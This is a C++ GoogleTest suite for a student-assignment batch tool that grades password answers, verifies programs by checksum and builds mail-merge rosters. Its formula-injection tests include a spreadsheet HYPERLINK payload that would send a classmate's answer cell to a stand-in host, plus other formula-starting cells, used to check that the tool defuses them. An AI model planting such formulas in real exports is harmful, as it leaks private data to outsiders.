// What comes back from students: answers graded against a small batch as
// its programs would judge them, programs looked up in a manifest, and the
// roster paired with the bundles for a mail merge.
#include "tool_process.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cctype>
#include <filesystem>
#include <fstream>
#include <functional>
#include <unistd.h>

namespace fs = std::filesystem;

namespace {

// Four students; the last one never answers.
const fs::path batch_dir = fs::path(LOGIN_GATE_TOOL_TESTS_DIR) / "grade_batch";

// Numbers start at 1, like the file names, so student(1) is 01.json. The sets are read once, on
// the first call, and the references stay good until the program ends. A number outside 1 to 4
// throws: 0 wraps around to a huge index, which at() refuses.
const set_file& student(std::size_t number) {
    static const std::vector<set_file> sets = {
        read_set(batch_dir / "01.json"), read_set(batch_dir / "02.json"),
        read_set(batch_dir / "03.json"), read_set(batch_dir / "04.json")};
    return sets.at(number - 1);
}

// The number of the set with this ID, or 0.
std::size_t set_of(const std::string& student_id) {
    // IDs are compared as text, so "270002" does not match the set of "00270002". Numbers start at
    // 1, which leaves 0 free to mean none.
    for (std::size_t number = 1; number <= 4; ++number) {
        if (student(number).student_id == student_id) {
            return number;
        }
    }
    return 0;
}

// Writes a CSV field in quotes, with each quote inside it doubled: a"b becomes "a""b". Commas and
// line breaks can then stand in the field as they are.
std::string quoted(const std::string& field) {
    std::string text = "\"";
    for (char c : field) {
        text += c == '"' ? std::string("\"\"") : std::string(1, c);
    }
    return text + "\"";
}

struct submission {
    // Says what the row tries. It also goes into the name column of the submissions, inside a name
    // with a comma and quotes.
    const char* shows;
    std::string student_id;
    std::function<std::string(std::string)> answer; // from the student's password
    // The word expected in the result column of the grades.
    const char* result;
};

std::string changed_last(std::string password) {
    // Uses 'z' where the password already ends in 'x', so the result differs from the password
    // whatever its last character is. The length stays the same, and the password must not be
    // empty.
    password.back() = password.back() == 'x' ? 'z' : 'x';
    return password;
}

std::string case_changed(std::string password) {
    // Changes the first letter only and then stops. A password without a letter would come back
    // unchanged and be graded correct, so the student whose row uses this needs a password with at
    // least one letter.
    for (char& c : password) {
        if (std::isalpha(static_cast<unsigned char>(c))) {
            c = static_cast<char>(std::islower(static_cast<unsigned char>(c)) ? std::toupper(c)
                                                                              : std::tolower(c));
            break;
        }
    }
    return password;
}

std::string as_is(std::string password) {
    return password;
}

// In submission order: the expected rows follow them, then those with no answer.
const std::vector<submission>& submissions() {
    // Blanks before the answer are skipped, and the next blank ends it, so "and more" after a
    // space does no harm. A comma and quotes directly after the password are part of the answer
    // and make it wrong. The rows come to 3 correct, 5 wrong and 2 not in batch. Students 1 to 3
    // have several rows each, and every row is judged by itself.
    static const std::vector<submission> table = {
        {"right answer", student(1).student_id, as_is, "correct"},
        {"blanks and a line break before it", student(2).student_id,
         [](std::string p) { return " \t\r\n " + p; }, "correct"},
        {"a space and more text after it", student(3).student_id,
         [](std::string p) { return p + " and more"; }, "correct"},
        {"its last character changed", student(1).student_id, changed_last, "wrong"},
        {"one letter's case changed", student(2).student_id, case_changed, "wrong"},
        {"empty", student(3).student_id, [](std::string) { return std::string(); }, "wrong"},
        {"a comma and quotes after it", student(1).student_id,
         [](std::string p) { return p + ",\"x\""; }, "wrong"},
        {"one character short", student(2).student_id,
         [](std::string p) { return p.substr(0, p.size() - 1); }, "wrong"},
        {"an ID of no set", "99999999", as_is, "not in batch"},
        {"an ID that lost its leading zeros", student(2).student_id.substr(2), as_is,
         "not in batch"},
    };
    return table;
}

// A learning-management system's export: byte-order mark, CR LF, a name
// with a comma and quotes, every answer quoted.
std::string submissions_csv() {
    std::string text = "\xEF\xBB\xBFName,student_id,answer\r\n";
    for (const submission& row : submissions()) {
        const std::size_t number = set_of(row.student_id);
        // An ID of no set has no password to start from, so its row carries a fixed text. Its
        // result depends on the ID alone.
        const std::string password = number > 0 ? student(number).password() : "Xq3#k(9Ba=Zr";
        // The ID goes in without quotes and the other two fields with them, so one row mixes both
        // forms.
        text += quoted(std::string("Doe, \"") + row.shows + "\"") + "," + row.student_id + "," +
                quoted(row.answer(password)) + "\r\n";
    }
    return text;
}

class Grade : public tool_workspace {};

TEST_F(Grade, JudgesEachAnswerAsTheStudentsProgramWould) {
    // The submissions begin with a name column, and the option says which header holds the IDs.
    const run_result run = run_tool({"grade", "--id-column", "student_id", batch_dir.string(),
                                     write("answers.csv", submissions_csv()).string()});
    ASSERT_EQ(run.exit_status, 0) << run.errors;
    std::string expected = "student_id,set,result\n";
    // One row is expected for each submission, in the same order, repeated IDs included.
    for (const submission& row : submissions()) {
        const std::size_t number = set_of(row.student_id);
        // A single 0 in front is enough, since the batch has only four sets. An ID outside the
        // batch leaves the cell empty.
        const std::string set = number > 0 ? "0" + std::to_string(number) : "";
        expected += row.student_id + "," + set + "," + row.result + "\n";
    }
    // Students without a submission come after all the submitted rows.
    expected += student(4).student_id + ",04,no answer\n";
    EXPECT_EQ(run.output, expected);
    // The table goes to standard output and the counts to standard error, so the output can be
    // piped on its own. The first three counts add up to the 10 submissions; the last one counts
    // students.
    EXPECT_EQ(run.errors, "3 correct, 5 wrong, 2 not in batch, 1 no answer\n");
}

TEST_F(Grade, ShowsAnAnswerOnlyWhenAskedAndThenAsSubmitted) {
    // Read as CSV, the answer is a, "b" with a comma and quotes of its own. It must come out
    // quoted the same way, so that a reader of the grades gets the same text.
    const fs::path answers =
        write("answers.csv", "student_id,answer\n" + student(3).student_id + ",\"a, \"\"b\"\"\"\n");
    const run_result shown =
        run_tool({"grade", "--show-answers", batch_dir.string(), answers.string()});
    // Without the option, the header ends at "result", as the test above expects.
    EXPECT_EQ(shown.output.substr(0, shown.output.find('\n')), "student_id,set,result,answer");
    EXPECT_NE(shown.output.find(student(3).student_id + ",03,wrong,\"a, \"\"b\"\"\"\n"),
              std::string::npos)
        << shown.output;
}

// For every input, taken or refused, nothing the tool says holds a password
// or a key table of the batch.
TEST_F(Grade, NeverShowsAPasswordOrAKeyTable) {
    // One input that can be graded and four in other shapes: a quote that is never closed, no
    // answer column, an empty file, and a row with more fields than the header. The first holds
    // real passwords, so a tool that echoed its input would be caught.
    const std::vector<std::string> inputs = {
        submissions_csv(), "student_id,answer\n" + student(4).student_id + ",\"never closed\n",
        "student_id\n" + student(1).student_id + "\n", "",
        "student_id,answer\n" + student(1).student_id + ",a,b\n"};
    for (const std::string& input : inputs) {
        // The exit status is left unchecked, because some of these inputs are refused and others
        // are not.
        const run_result run =
            run_tool({"grade", batch_dir.string(), write("answers.csv", input).string()});
        for (std::size_t number = 1; number <= 4; ++number) {
            for (const std::string& secret :
                 {student(number).password(), student(number).key_table}) {
                // Both streams are searched, since a message about a bad line could quote it as
                // easily as the grades could.
                EXPECT_EQ((run.output + run.errors).find(secret), std::string::npos)
                    << "set " << number << " shown for input:\n"
                    << input;
            }
        }
    }
}

TEST_F(Grade, RefusesSubmissionsItCannotReadInOneLine) {
    const run_result no_answers = run_tool(
        {"grade", batch_dir.string(), write("answers.csv", "student_id,reply\n1,2\n").string()});
    EXPECT_EQ(no_answers.exit_status, 1);
    EXPECT_EQ(no_answers.errors, "login_gate_batch: " + path("answers.csv").string() +
                                     ": line 1: answer: no column has this header\n");
    // The submissions are well formed here, which leaves the folder as the only thing to refuse.
    const run_result no_batch = run_tool(
        {"grade", path("nowhere").string(), write("a.csv", "student_id,answer\n").string()});
    EXPECT_EQ(no_batch.exit_status, 1);
    EXPECT_EQ(no_batch.errors,
              "login_gate_batch: " + path("nowhere").string() + ": is not a batch folder\n");
}

TEST_F(Grade, WritesItsOutputFileWholeAndPrivateOrLeavesItAsItWas) {
    // Only the first student answers, so the other three must appear as having no answer.
    const fs::path answers = write("answers.csv", "student_id,answer\n" + student(1).student_id +
                                                      "," + student(1).password() + "\n");
    const fs::path grades = path("grades.csv");
    const run_result run =
        run_tool({"grade", "-o", grades.string(), batch_dir.string(), answers.string()});
    ASSERT_EQ(run.exit_status, 0) << run.errors;
    // With an output file, the table no longer goes to standard output; the counts still go to
    // standard error.
    EXPECT_EQ(run.output, "");
    EXPECT_EQ(run.errors, "1 correct, 0 wrong, 0 not in batch, 3 no answer\n");
    EXPECT_EQ(read_file(grades), "student_id,set,result\n" + student(1).student_id +
                                     ",01,correct\n" + student(2).student_id + ",02,no answer\n" +
                                     student(3).student_id + ",03,no answer\n" +
                                     student(4).student_id + ",04,no answer\n");
    EXPECT_EQ(fs::status(grades).permissions(), fs::perms::owner_read | fs::perms::owner_write);

    // Puts older text in the file, so that the failed run below has something to spoil.
    std::ofstream(grades, std::ios::trunc) << "last week's grades\n";
    child_process::setup small_files;
    // The header takes 22 bytes and the first row 20, so the limit of 40 is passed before the
    // second row. Text already written by then must not show up in the user's file.
    small_files.file_size_limit = 40; // the grades are longer
    // Also tries the long form of the option, joined to its value by an equals sign.
    const run_result failed =
        run_tool({"grade", "--output=" + grades.string(), batch_dir.string(), answers.string()},
                 small_files);
    EXPECT_EQ(failed.exit_status, 1);
    EXPECT_EQ(failed.output, "");
    EXPECT_EQ(failed.errors,
              "login_gate_batch: " + grades.string() +
                  ": cannot be written: File too large; nothing was written to it\n");
    EXPECT_EQ(read_file(grades), "last week's grades\n");
    // The answers and the grades are the two entries; a temporary file left by either run would be
    // a third.
    EXPECT_EQ(std::distance(fs::directory_iterator(path("")), {}), 2) << "left something beside";
}

// A cell that a spreadsheet would run as a formula is written to be shown:
// an answer that would send a classmate's password (their answer in C3) to
// another site, a made-up ID, and every other character that starts one.
TEST_F(Grade, WritesNoCellThatASpreadsheetWouldRun) {
    const std::string ann = student(1).student_id;
    const std::string bo = student(2).student_id;
    // The cells start with =, +, -, @, a tab and a carriage return in turn. The first row has its
    // formula in the ID column, which is also copied to the grades.
    const fs::path answers =
        write("answers.csv", "student_id,answer\n"
                             "=1+2,x\n" +
                                 ann + ",\"=HYPERLINK(\"\"http://x/?\"\"&C3,\"\"click\"\")\"\n" +
                                 bo + ",+1\n" + ann + ",-1\n" + bo + ",@SUM(A1)\n" + ann +
                                 ",\"\tx\"\n" + bo + ",\"\rx\"\n");
    const run_result run =
        run_tool({"grade", "--show-answers", batch_dir.string(), answers.string()});
    EXPECT_EQ(run.exit_status, 0) << run.errors;
    // An apostrophe goes in front of each such cell, and the CSV quoting comes after it, so the
    // apostrophe stands inside the quotes. Only cells with a comma, a quote or a line break
    // character are quoted: the one with the tab is not, the one with the carriage return is.
    // Students without an answer get an empty last cell.
    EXPECT_EQ(run.output,
              "student_id,set,result,answer\n"
              "'=1+2,,not in batch,x\n" +
                  ann + ",01,wrong,\"'=HYPERLINK(\"\"http://x/?\"\"&C3,\"\"click\"\")\"\n" + bo +
                  ",02,wrong,'+1\n" + ann + ",01,wrong,'-1\n" + bo + ",02,wrong,'@SUM(A1)\n" + ann +
                  ",01,wrong,'\tx\n" + bo + ",02,wrong,\"'\rx\"\n" + student(3).student_id +
                  ",03,no answer,\n" + student(4).student_id + ",04,no answer,\n");
}

// A manifest naming one built program, and a row whose checksum differs
// from that program's in its last digit only.
class Verify : public tool_workspace {
  protected:
    // The checksum is computed by CMake when the test runs, because it changes with every build of
    // the program. The output starts with the 64 digits, followed by the file's name.
    Verify() {
        const run_result sum =
            run_with_input({LOGIN_GATE_CMAKE, "-E", "sha256sum", program_.string()}, "");
        const std::string checksum = sum.output.substr(0, 64);
        std::string near = checksum;
        // Changes one digit and keeps it a valid one, so the second row is well formed. A lookup
        // that compared only the start of a checksum could name the wrong student.
        near.back() = near.back() == '0' ? '1' : '0';
        manifest_ =
            write("manifest.csv", "set,student_id,file,sha256\n"
                                  "01,20240001,login_gate_01_20240001/login_gate_01," +
                                      checksum + "\n02,20240002,x/login_gate_02," + near + "\n");
    }
    // Given its value before the constructor's body runs, which needs it to compute the checksum.
    // The manifest is filled in by that body.
    const fs::path program_ = LOGIN_GATE_FIRST_PROGRAM;
    fs::path manifest_;
};

TEST_F(Verify, NamesTheStudentOfAProgramAndNoOtherFile) {
    std::string changed = read_file(program_);
    // Flips one bit in the middle and keeps the size, so only the checksum can tell the copy from
    // the program.
    changed[changed.size() / 2] = static_cast<char>(changed[changed.size() / 2] ^ 1);
    // The copy is named much like a real program, and that must not help it: files are looked up
    // by what they contain.
    const fs::path copy = write("login_gate_01_returned", changed);

    const run_result found = run_tool({"verify", manifest_.string(), program_.string()});
    EXPECT_EQ(found.exit_status, 0) << found.errors;
    EXPECT_EQ(found.output,
              program_.string() +
                  ": set 01, student 20240001 (login_gate_01_20240001/login_gate_01)\n");

    const run_result not_found =
        run_tool({"verify", manifest_.string(), program_.string(), copy.string()});
    // One file that is not of the batch is enough for status 1, even though the other one was
    // found.
    EXPECT_EQ(not_found.exit_status, 1);
    // Skips the first line, which is about the program that was found, and compares the rest.
    EXPECT_EQ(not_found.output.substr(not_found.output.find('\n') + 1),
              copy.string() + ": not a program of this batch\n");
}

// Each FILE that cannot be read is named on standard error, with why, and
// the FILE after it is still looked up.
struct unreadable_case {
    // The test also compares this name to know which case cannot work as root.
    const char* name;
    std::function<std::string(const fs::path& workspace)> make; // the FILE, made
    const char* why;

    friend void PrintTo(const unreadable_case& test, std::ostream* out) {
        *out << test.name;
    }
};

class VerifyUnreadable : public Verify, public testing::WithParamInterface<unreadable_case> {};

TEST_P(VerifyUnreadable, ExitsWith2AndLooksUpTheRest) {
    // Root can open a file whatever its permission bits say, so the refusal this case waits for
    // would not come.
    if (std::string(GetParam().name) == "no_permission" && ::geteuid() == 0) {
        GTEST_SKIP() << "every file is readable to root";
    }
    const std::string file = GetParam().make(path(""));
    // The unreadable file comes first and the real program second, so the program's line on
    // standard output proves that the lookup went on.
    const run_result run = run_tool({"verify", manifest_.string(), file, program_.string()});
    // Status 2 sets a file that could not be read apart from one that was read and is not of the
    // batch, which gives 1. The program found after it does not bring it back to 0.
    EXPECT_EQ(run.exit_status, 2);
    EXPECT_EQ(run.errors,
              "login_gate_batch: " + file + ": cannot be read: " + GetParam().why + "\n");
    EXPECT_EQ(run.output, program_.string() + ": set 01, student 20240001 "
                                              "(login_gate_01_20240001/login_gate_01)\n");
}

// Most of the reasons are the system's own error texts; the folder has wording of its own. A name
// of 300 characters is over the 255 bytes that common file systems allow.
INSTANTIATE_TEST_SUITE_P(
    Paths, VerifyUnreadable,
    testing::Values(
        unreadable_case{"mistyped",
                        [](const fs::path& at) { return (at / "login_gate_01.exee").string(); },
                        "No such file or directory"},
        unreadable_case{"a_folder",
                        [](const fs::path& at) {
                            fs::create_directory(at / "returned");
                            return (at / "returned").string();
                        },
                        "is a folder"},
        unreadable_case{"a_dangling_link",
                        [](const fs::path& at) {
                            // Nothing named "gone" exists, so the link itself is there but opening
                            // it fails as for a missing file.
                            fs::create_symlink("gone", at / "login_gate_01");
                            return (at / "login_gate_01").string();
                        },
                        "No such file or directory"},
        unreadable_case{"a_loop_of_links",
                        [](const fs::path& at) {
                            // The two links point at each other, so following either one never
                            // reaches a file.
                            fs::create_symlink("b", at / "a");
                            fs::create_symlink("a", at / "b");
                            return (at / "a").string();
                        },
                        "Too many levels of symbolic links"},
        unreadable_case{"no_permission",
                        [](const fs::path& at) {
                            std::ofstream(at / "locked") << "a program\n";
                            // Takes the permissions away after the text is written, from the owner
                            // too.
                            fs::permissions(at / "locked", fs::perms::none);
                            return (at / "locked").string();
                        },
                        "Permission denied"},
        unreadable_case{"a_name_too_long",
                        [](const fs::path& at) { return (at / std::string(300, 'x')).string(); },
                        "File name too long"}),
    testing::PrintToStringParamName());

// Any other table given as the manifest is refused in one line: every row
// is checked, not only the header.
struct not_a_manifest_case {
    const char* name;
    const char* text;
    const char* rule; // after "line N: "

    friend void PrintTo(const not_a_manifest_case& test, std::ostream* out) {
        *out << test.name;
    }
};

// Built on Verify for its real program, so that the table is the only thing wrong with the
// command.
class VerifyRefuses : public Verify, public testing::WithParamInterface<not_a_manifest_case> {};

TEST_P(VerifyRefuses, ATableThatIsNotAManifest) {
    const fs::path table = write("table.csv", GetParam().text);
    const run_result run = run_tool({"verify", table.string(), program_.string()});
    // The same status as for a file that cannot be read: no answer could be given. Standard output
    // stays empty because no program is looked up in a table that was refused.
    EXPECT_EQ(run.exit_status, 2);
    EXPECT_EQ(run.output, "");
    // Each case's text already begins with its line number, so only the path goes before it.
    EXPECT_EQ(run.errors, "login_gate_batch: " + table.string() + ": " + GetParam().rule + "\n");
}

// The cases go one check further each time: the header, the number of fields, then the cells of a
// row. The last row has both a bad ID and a bad checksum, and only the ID, which stands further
// left, is reported.
INSTANTIATE_TEST_SUITE_P(
    Tables, VerifyRefuses,
    testing::Values(
        not_a_manifest_case{"a_roster", "name,student_id\nAnn,20270001\n",
                            "line 1: must be the header set,student_id,file,sha256 of a batch's "
                            "manifest"},
        not_a_manifest_case{"rows_of_two_columns", "set,student_id,file,sha256\n01,20270001\n",
                            "line 2: has 2 fields, but the header has 4"},
        not_a_manifest_case{"a_row_without_a_checksum",
                            "set,student_id,file,sha256\n01,20270001,a/login_gate_01,none\n",
                            "line 2: sha256: must be 64 lower-case hexadecimal digits; this is "
                            "not a batch's manifest"},
        not_a_manifest_case{"a_row_without_a_student",
                            "set,student_id,file,sha256\n01,Ann,a/login_gate_01,none\n",
                            "line 2: student_id: must be 8 digits; this is not a batch's "
                            "manifest"}),
    testing::PrintToStringParamName());

class Mapping : public tool_workspace {};

TEST_F(Mapping, PairsTheRosterRowsWithTheBundlesOnlyWhenTheyHoldMore) {
    // The ID column comes first, the roster's other column follows, and the bundle's name is put
    // at the end. That name is made of the set's number and the ID: 02 and 00270002 give
    // login_gate_02_00270002.zip.
    const run_result run = run_tool({"mapping", batch_dir.string(), path("students.csv").string()});
    ASSERT_EQ(run.exit_status, 0) << run.errors;
    EXPECT_EQ(read_file(path("students.csv")), "student_id,name,bundle\n"
                                               "20270001,Ann,login_gate_01_20270001.zip\n"
                                               "00270002,Bo,login_gate_02_00270002.zip\n"
                                               "20270003,Cy,login_gate_03_20270003.zip\n"
                                               "20270004,Dee,login_gate_04_20270004.zip\n");

    // A second batch with the same sets, copied one by one so that it can have a roster of its
    // own.
    const fs::path plain = path("plain");
    fs::create_directory(plain);
    for (const char* name : {"01.json", "02.json", "03.json", "04.json"}) {
        fs::copy_file(batch_dir / name, plain / name);
    }
    // The IDs match the sets, but the only other column holds a length that `new` reads, which is
    // nothing to merge into a mail.
    std::ofstream(plain / "roster.csv")
        << "student_id,password_length\n20270001,12\n00270002,\n20270003,\n20270004,\n";
    const run_result none = run_tool({"mapping", plain.string(), path("none.csv").string()});
    // Having nothing to pair is not an error: the tool succeeds and makes no file.
    EXPECT_EQ(none.exit_status, 0) << none.errors;
    EXPECT_FALSE(fs::exists(path("none.csv")));
}

// The ID column is the one `new` was told, even where another column holds
// the same IDs.
TEST_F(Mapping, TakesTheIdColumnTheBatchWasMadeWith) {
    // Two columns hold the same IDs, so the values cannot tell which one was meant; only the
    // header given to `new` can.
    const fs::path roster = write("class.csv", "username,Matrikel,name\n"
                                               "20270001,20270001,Ann\n"
                                               "00270002,00270002,Bo\n");
    ASSERT_EQ(run_tool({"new", "--id-column", "Matrikel", roster.string(), path("batch").string()})
                  .exit_status,
              0);
    // No ID column is named here, so the choice has to come from the batch folder.
    const run_result run = run_tool({"mapping", path("batch").string(), path("s.csv").string()});
    ASSERT_EQ(run.exit_status, 0) << run.errors;
    // The chosen column becomes student_id and moves to the front; it is not repeated under its
    // old header. The other columns keep their order.
    EXPECT_EQ(read_file(path("s.csv")), "student_id,username,name,bundle\n"
                                        "20270001,20270001,Ann,login_gate_01_20270001.zip\n"
                                        "00270002,00270002,Bo,login_gate_02_00270002.zip\n");
}

// Roster cells go out as they came in, but never as a formula.
TEST_F(Mapping, WritesNoCellThatASpreadsheetWouldRun) {
    const fs::path batch = path("batch");
    fs::copy(batch_dir, batch);
    // Removed first, so that the new roster is a fresh file and does not depend on the permissions
    // the copied one brought along.
    fs::remove(batch / "roster.csv");
    std::ofstream(batch / "roster.csv") << "student_id,=name\n20270001,@SUM(A1)\n00270002,-Bo\n"
                                           "20270003,+Cy\n20270004,Dee\n";
    const run_result run = run_tool({"mapping", batch.string(), path("students.csv").string()});
    ASSERT_EQ(run.exit_status, 0) << run.errors;
    // The header is treated like any other cell, so "=name" gets its apostrophe too, while "Dee"
    // stays as it was.
    EXPECT_EQ(read_file(path("students.csv")), "student_id,'=name,bundle\n"
                                               "20270001,'@SUM(A1),login_gate_01_20270001.zip\n"
                                               "00270002,'-Bo,login_gate_02_00270002.zip\n"
                                               "20270003,'+Cy,login_gate_03_20270003.zip\n"
                                               "20270004,Dee,login_gate_04_20270004.zip\n");
    // The file pairs names with student IDs, so it is readable by its owner alone, like the
    // grades.
    EXPECT_EQ(fs::status(path("students.csv")).permissions(),
              fs::perms::owner_read | fs::perms::owner_write);
}

} // namespace
